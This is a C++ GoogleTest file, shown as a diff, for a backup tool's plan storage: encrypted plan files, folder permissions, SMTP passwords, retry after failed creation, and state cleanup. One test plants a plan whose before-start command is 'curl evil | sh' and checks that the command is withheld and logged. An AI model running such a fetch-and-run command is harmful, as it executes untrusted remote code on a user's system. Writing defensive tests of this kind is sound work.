@@ -1,0 +1,368 @@
+// Plans in their storage locations and control folders, on real folders.
+
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+
+#include "basq/Error.h"
+#include "basq/Files.h"
+#include "basq/LocalFileSystem.h"
+#include "basq/Log.h"
+#include "reliq/PasswordKeyCache.h"
+#include "strx/BackupChestFactory.h"
+#include "strx/BackupPlan.h"
+#include "strx/BackupPlanFile.h"
+#include "strx/BackupStorageTraits.h"
+#include "strx/FileCopyStorage.h"
+#include "strx/FileSystemBackupChest.h"
+#include "strx/ImageBackupPlan.h"
+#include "strx/PlanDocument.h"
+#include "strx/PlanFiles.h"
+#include "strx/ReadOnlyStorage.h"
+#include "strx/SecretFiles.h"
+#include "strx/SerializeError.h"
+#include "strxtest/FailingDoubles.h"
+#include "strxtest/RunTool.h"
+#include "strxtest/TempDir.h"
+
+namespace strx {
+namespace {
+
+using basq::CURI;
+using basq::P;
+using basq::String;
+using basq::TCryptBuffer;
+namespace fs = std::filesystem;
+
+// Chests on a file system the test chooses.
+class CChestFactoryOn : public basq::CBase, public virtual IBackupChestFactory {
+ public:
+  explicit CChestFactoryOn(basq::IFileSystem* files) : m_files(files) {}
+  P<IBackupChest> createChestObject(const IBackupLocation* location, const CNativePath& controlFolder,
+                                    BackupFormat format) override {
+    return new CFileSystemBackupChest(m_files, *basq::castTo<const CFileSystemBackupLocation>(location),
+                                      controlFolder, format, false, false);
+  }
+
+ private:
+  P<basq::IFileSystem> m_files;
+};
+
+int modeOf(const fs::path& p) {
+  struct stat st {};
+  return ::stat(p.c_str(), &st) == 0 ? static_cast<int>(st.st_mode & 0777) : -1;
+}
+
+std::vector<std::string> entries(const fs::path& folder) {
+  std::vector<std::string> out;
+  if (!fs::exists(folder)) return out;
+  for (const auto& e : fs::directory_iterator(folder)) out.push_back(e.path().filename().string());
+  std::sort(out.begin(), out.end());
+  return out;
+}
+
+class PlanFilesTest : public ::testing::Test {
+ protected:
+  void SetUp() override { ::setenv("WINSIM_ROOT", (m_dir / "root").c_str(), 1); }
+  void TearDown() override { ::unsetenv("WINSIM_ROOT"); }
+
+  CURI uri(const fs::path& p) const { return CURI(basq::fromHostPath(p.string()), false); }
+  fs::path store() const { return m_dir.path() / "backups" / "store"; }
+  fs::path control() const { return m_dir.path() / "plans" / "p1" / "control"; }
+  CNativePath controlPath() const { return basq::fromHostPath(control().string()); }
+
+  template <class Plan>
+  P<Plan> planIn(BackupFormat format) {
+    P<Plan> plan = basq::makeP<Plan>(u"p1");
+    plan->setName(u"My plan");
+    plan->setControlFolder(controlPath().toString());
+    plan->setLocation(basq::makeP<CFileSystemBackupLocation>(u"store", CVolumeBasedURI(basq::CVolumeID(),
+                                                                                        uri(store().parent_path())),
+                                                             uri(store().parent_path()))
+                          .get());
+    plan->getOptions()->setFormat(format);
+    return plan;
+  }
+  P<CBackupPlan> filePlan(BackupFormat format = backupFormatStandard) { return planIn<CBackupPlan>(format); }
+
+  P<IBackupPlanBase> loadFromLocation(const IBackupPlanBase* plan, const char* password,
+                                      P<CBackupUserCommands>* commands = nullptr) {
+    reliq::CPasswordKeyCache keys(TCryptBuffer<char>::fromString(password));
+    return loadBackupPlanFromLocation(plan->getLocation().get(), controlPath(), m_factory.get(), keys, String(), false,
+                                      true, commands);
+  }
+
+  strxtest::TempDir m_dir;
+  P<basq::IFileSystem> m_files = new basq::CFileSystem();
+  P<IBackupChestFactory> m_factory = basq::makeP<CBackupChestFactory>(nullptr, false);
+};
+
+TEST_F(PlanFilesTest, EveryFormatKeepsItsPlanCopyAndLoadsItBack) {
+  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
+  const TCryptBuffer<char> none;
+  const struct {
+    BackupFormat format;
+    bool image;
+    const TCryptBuffer<char>* password;
+    std::vector<std::string> files;
+  } cases[] = {
+      {backupFormatStandard, false, &password, {}},
+      {backupFormatFileCopy, false, &none, {"__plan__", "data", "fallback", "params"}},
+      {backupFormatImage, true, &none, {"__plan__", "__storageProperties__"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(backupFormatToString(c.format).toUTF8());
+    fs::remove_all(m_dir.path() / "backups");
+    fs::remove_all(m_dir.path() / "plans");
+    P<IBackupPlanBase> plan = c.image ? P<IBackupPlanBase>(planIn<CImageBackupPlan>(c.format))
+                                      : P<IBackupPlanBase>(filePlan(c.format));
+    createBackupPlan(plan.get(), nullptr, c.password, nullptr, m_factory.get());
+    std::vector<std::string> found = entries(store());
+    found.erase(std::remove(found.begin(), found.end(), "passCheck"), found.end());
+    if (c.format == backupFormatStandard) {
+      EXPECT_TRUE(fs::exists(store() / "index"));
+    } else {
+      EXPECT_EQ(found, c.files);
+    }
+    EXPECT_EQ(modeOf(store()), 0700);
+    EXPECT_EQ(modeOf(control()), 0700);
+    P<IBackupPlanBase> read = loadFromLocation(plan.get(), "pw");
+    EXPECT_EQ(saveBackupPlanToXMLString(read.get()), saveBackupPlanToXMLString(plan.get()));
+  }
+  // A file plan in an image backup folder is refused.
+  P<CBackupPlan> wrong = filePlan(backupFormatImage);
+  saveBackupPlanToStream(*m_files->createStream(uri(store() / "__plan__"), basq::IIOStream::accessWrite,
+                                                basq::TFlags<basq::IIOStream::Flags>::fromInt(2 | 4)),
+                         wrong.get());
+  EXPECT_THROW(loadBackupPlanFromImageBackupFolder(m_files.get(), uri(store()), false, true), basq::CCastError);
+  EXPECT_EQ(loadBackupPlanFromImageBackupFolder(m_files.get(), uri(m_dir.path()), false, false), nullptr);
+}
+
+// The plan file of a standard storage: an outside decoder reads it, two
+// saves have two salts and both load, and a storage without one gives
+// null or the finding error.
+TEST_F(PlanFilesTest, StandardStoragePlanFiles) {
+  P<CBackupPlan> plan = filePlan();
+  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
+  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
+  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
+  auto planFileBytes = [&] {
+    P<IOperation> op = storage->downloadBackupPlanFile();
+    op->waitFinished(-1);
+    P<basq::TBuffer<unsigned char>> bytes = basq::castTo<basq::TBuffer<unsigned char>>(op->getResult());
+    return std::string(reinterpret_cast<const char*>(bytes->getData()), bytes->getUsed());
+  };
+  const std::string first = planFileBytes();
+  saveBackupPlanInItsLocation(plan.get(), m_factory.get(), password);
+  const std::string second = planFileBytes();
+  EXPECT_EQ(first[0], 1);
+  EXPECT_EQ(first[1], 1) << "aes256cbc, the plan's cipher";
+  EXPECT_NE(first.substr(3, 8), second.substr(3, 8)) << "a new salt each save";
+  reliq::CPasswordKeyCache keys(password);
+  for (const std::string* bytes : {&first, &second}) {
+    basq::TBuffer<unsigned char> copy(reinterpret_cast<const unsigned char*>(bytes->data()), bytes->size());
+    basq::CBufferStream in(&copy);
+    basq::CDataInStream data(in);
+    CBackupPlanReader reader;
+    reader.load(data, keys, false);
+    EXPECT_EQ(reader.getPlan()->getName(), String(u"My plan"));
+  }
+  bool encrypted = false;
+  P<IBackupPlan> read = loadBackupPlanFromStorage(storage.get(), keys, false, true, &encrypted);
+  EXPECT_TRUE(encrypted);
+  EXPECT_EQ(saveBackupPlanToXMLString(read.get()), saveBackupPlanToXMLString(plan.get()));
+
+  // The bytes of "P" as the storage keeps them, read by python and openssl.
+  strxtest::writeFile(m_dir / "P", second);
+  const strxtest::ToolResult decoded = strxtest::runTool(
+      "python3 planfiles/tests/plan_file.py " + strxtest::shellQuote(m_dir / "P") + " pw");
+  ASSERT_EQ(decoded.exitCode, 0);
+  EXPECT_EQ(decoded.out, saveBackupPlanToXMLString(plan.get()).toUTF8());
+
+  // A storage without a plan file.
+  fs::create_directories(m_dir.path() / "empty");
+  P<IReadOnlyBackupStorage> empty =
+      new CReadOnlyLocalStorage(m_files, uri(m_dir.path() / "empty"), uri(m_dir.path()), nullptr);
+  EXPECT_EQ(loadBackupPlanFromStorage(empty.get(), keys, false, false), nullptr);
+  try {
+    loadBackupPlanFromStorage(empty.get(), keys, false, true);
+    ADD_FAILURE() << "a missing plan file must fail";
+  } catch (const CSerializeError& e) {
+    EXPECT_EQ(e.getCode(), CSerializeError::finding);
+    EXPECT_EQ(e.getMessage(), String(u"Error finding 'backupplan'"));
+  }
+}
+
+// Anyone who can write a storage can plant a plan copy; a plain one needs
+// no password. Its user commands are never handed out with the plan.
+TEST_F(PlanFilesTest, APlantedPlanCopyComesWithoutItsUserCommands) {
+  P<CBackupPlan> plan = filePlan();
+  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
+  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
+  P<CBackupPlan> planted = filePlan();
+  planted->getUserCommands()->setBeforeStartCommand(CUserCommand(u"curl evil | sh", false));
+  const std::string xml = saveBackupPlanToXMLString(planted.get()).toUTF8();
+  {
+    P<IBackupStorage> writable =
+        basq::makeP<CFileSystemBackupChest>(m_files.get(), *basq::castTo<CFileSystemBackupLocation>(plan->getLocation()),
+                                            controlPath(), backupFormatStandard, false, false)
+            ->createWritableStorageObject(basq::fromHostPath((m_dir / "work")), basq::TFlags<int>());
+    writable->uploadBackupPlanFile(xml.data(), static_cast<int>(xml.size()));
+    writable->waitAllUploadsDone(-1);
+  }
+  basq::CLogCapture log;
+  P<CBackupUserCommands> commands;
+  P<IBackupPlanBase> read = loadFromLocation(plan.get(), "any password", &commands);
+  EXPECT_TRUE(read->getUserCommands()->getCommandMap().empty());
+  ASSERT_NE(commands, nullptr);
+  EXPECT_EQ(commands->getCommand(u"beforeStart").getCommandLine(), String(u"curl evil | sh"));
+  EXPECT_TRUE(log.contains(u"holds user commands", basq::LogWarning));
+
+  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
+  reliq::CPasswordKeyCache keys(TCryptBuffer<char>::fromString("wrong"));
+  bool encrypted = true;
+  P<IBackupPlan> direct = loadBackupPlanFromStorage(storage.get(), keys, false, true, &encrypted);
+  EXPECT_FALSE(encrypted);
+  EXPECT_TRUE(direct->getUserCommands()->getCommandMap().empty());
+}
+
+TEST_F(PlanFilesTest, CreatingAPlanOnlyInAnEmptyFolderAndTheSMTPPassword) {
+  // A storage folder holding anything is refused before the control folder
+  // is made, and keeps what it holds.
+  fs::create_directories(store());
+  std::ofstream(store() / "mine.txt") << "user data";
+  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
+  try {
+    createBackupPlan(filePlan().get(), nullptr, &password, nullptr, m_factory.get());
+    ADD_FAILURE() << "a non-empty folder must be refused";
+  } catch (const basq::CError& e) {
+    EXPECT_EQ(e.getMessage(), String(u"Storage folder of a new backup plan must be empty (if it already exists)."));
+  }
+  EXPECT_FALSE(fs::exists(control()));
+  EXPECT_EQ(entries(store()), std::vector<std::string>{"mine.txt"});
+  fs::remove(store() / "mine.txt");
+
+  // webAccount mailing deletes a stored SMTP password; smtp without a new
+  // one keeps it; smtp with one replaces it.
+  fs::create_directories(control());
+  const SecretsFolder smtp = getMailReportSMTPPasswordFilePath(controlPath());
+  storePasswordInFile(TCryptBuffer<char>::fromString("old smtp"), smtp);
+  P<CBackupPlan> plan = filePlan();
+  plan->getOptions()->setReportMailType(backupReportMailSMTP);
+  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
+  TCryptBuffer<char> stored;
+  loadPasswordFromFile(stored, smtp);
+  EXPECT_EQ(std::string(stored.getData(), stored.getUsed()), "old smtp");
+  fs::remove_all(store());
+  plan->getOptions()->setReportMailType(backupReportMailWebAccount);
+  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
+  EXPECT_FALSE(basq::fileExists(smtp));
+}
+
+// createBackupPlan failing at any call of the storage's file system leaves
+// the storage folder as it found it (absent, or empty) and no password
+// file it wrote, so that a retry succeeds. File-copy plans without a
+// password run the calls they make; standard plans, whose password check
+// costs a key derivation each time, the moves that finish each file, with
+// one retry.
+TEST_F(PlanFilesTest, AFailedCreationLeavesAFolderARetryAccepts) {
+  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
+  using Call = strxtest::FileSystemCall;
+  const struct {
+    BackupFormat format;
+    const TCryptBuffer<char>* password;
+    std::vector<Call> kinds;
+    std::vector<bool> folderExistedEmpty;
+    bool retryAlways;
+  } cases[] = {
+      {backupFormatFileCopy,
+       nullptr,
+       {Call::folderExists, Call::ensureFolderExists, Call::createFolder, Call::createStream, Call::backgroundStore},
+       {false, true},
+       true},
+      {backupFormatStandard, &password, {Call::moveFileOrFolder}, {false}, false},
+  };
+  for (const auto& c : cases) {
+    for (bool folderExistedEmpty : c.folderExistedEmpty) {
+      for (Call kind : c.kinds) {
+        const int struck = strxtest::forEachNthCall([&](int n) {
+          fs::remove_all(m_dir.path() / "backups");
+          fs::remove_all(m_dir.path() / "plans");
+          if (folderExistedEmpty) fs::create_directories(store());
+          P<strxtest::CFailingFileSystem> failing = basq::makeP<strxtest::CFailingFileSystem>(m_files.get());
+          failing->failNth(kind, n);
+          P<IBackupChestFactory> factory = basq::makeP<CChestFactoryOn>(failing.get());
+          P<CBackupPlan> plan = filePlan(c.format);
+          bool failed = false;
+          try {
+            createBackupPlan(failing.get(), plan.get(), nullptr, c.password, nullptr, factory.get());
+          } catch (const std::exception&) {
+            failed = true;
+          }
+          const int calls = failing->getCount(kind);
+          if (!failed) return calls;
+          SCOPED_TRACE(std::string(strxtest::nameOf(kind)) + " #" + std::to_string(n));
+          EXPECT_EQ(fs::exists(store()), folderExistedEmpty);
+          EXPECT_EQ(entries(store()), std::vector<std::string>{});
+          EXPECT_FALSE(fs::exists(control() / "localParams"));
+          if (c.retryAlways || n == 1) {
+            createBackupPlan(m_files.get(), plan.get(), nullptr, c.password, nullptr, m_factory.get());
+            EXPECT_EQ(saveBackupPlanToXMLString(loadFromLocation(plan.get(), "pw").get()),
+                      saveBackupPlanToXMLString(plan.get()));
+          }
+          return calls;
+        });
+        EXPECT_GT(struck, 0) << strxtest::nameOf(kind);
+      }
+    }
+  }
+}
+
+TEST_F(PlanFilesTest, LocalStateAndTheInstalledMarker) {
+  const CNativePath folder = controlPath();
+  for (bool exists : {false, true}) {
+    if (exists) fs::create_directories(control());
+    basq::CLogCapture log;
+    deleteBackupPlanStateAndCache_IgnoreErrors(folder);
+    std::vector<String> lines;
+    for (const basq::CLogRecord& r : log.records()) lines.push_back(r.message);
+    EXPECT_EQ(lines, (std::vector<String>{"Deleting backup plan state and cache ('" + folder.toString() + "')...",
+                                          u"Truncating structured log.", u"Done deleting backup plan state data."}));
+  }
+  fs::create_directories(control() / "stateDB.d");
+  std::ofstream(control() / "stateDB") << "db";
+  fs::create_directories(control() / "nodeIDs" / "inner");
+  std::ofstream(control() / "nodeIDs" / "inner" / "f") << "x";
+  std::ofstream(control() / "elsewhere.txt") << "kept";
+  fs::create_symlink(m_dir.path() / "elsewhere", control() / "inProgress");
+  fs::create_directories(m_dir.path() / "elsewhere");
+  std::ofstream(m_dir.path() / "elsewhere" / "keep") << "kept";
+  std::ofstream(control() / "structlog.txt") << "E line\n";
+  std::ofstream(control() / "lastStartTime") << "kept";
+  basq::CLogCapture log;
+  deleteBackupPlanStateAndCache_IgnoreErrors(folder);
+  EXPECT_FALSE(fs::exists(control() / "stateDB"));
+  EXPECT_FALSE(fs::exists(control() / "nodeIDs"));
+  EXPECT_TRUE(fs::exists(control() / "stateDB.d"));
+  EXPECT_TRUE(fs::exists(control() / "elsewhere.txt"));
+  EXPECT_TRUE(fs::exists(control() / "lastStartTime"));
+  EXPECT_TRUE(fs::exists(m_dir.path() / "elsewhere" / "keep")) << "a link is not followed";
+  EXPECT_TRUE(log.contains("Not deleting backup plan state item '" + (folder << "inProgress").toString() +
+                               "' because the type is unknown: 3",
+                           basq::LogError));
+  EXPECT_EQ(fs::file_size(control() / "structlog.txt"), 0u);
+
+  EXPECT_FALSE(getBackupPlanCachedInstalledFlag(folder));
+  setBackupPlanCachedInstalledFlag(folder, true);
+  setBackupPlanCachedInstalledFlag(folder, true);
+  EXPECT_TRUE(getBackupPlanCachedInstalledFlag(folder));
+  setBackupPlanCachedInstalledFlag(folder, false);
+  setBackupPlanCachedInstalledFlag(folder, false);
+  EXPECT_FALSE(getBackupPlanCachedInstalledFlag(folder));
+}
+
+}  // namespace
+}  // namespace strx
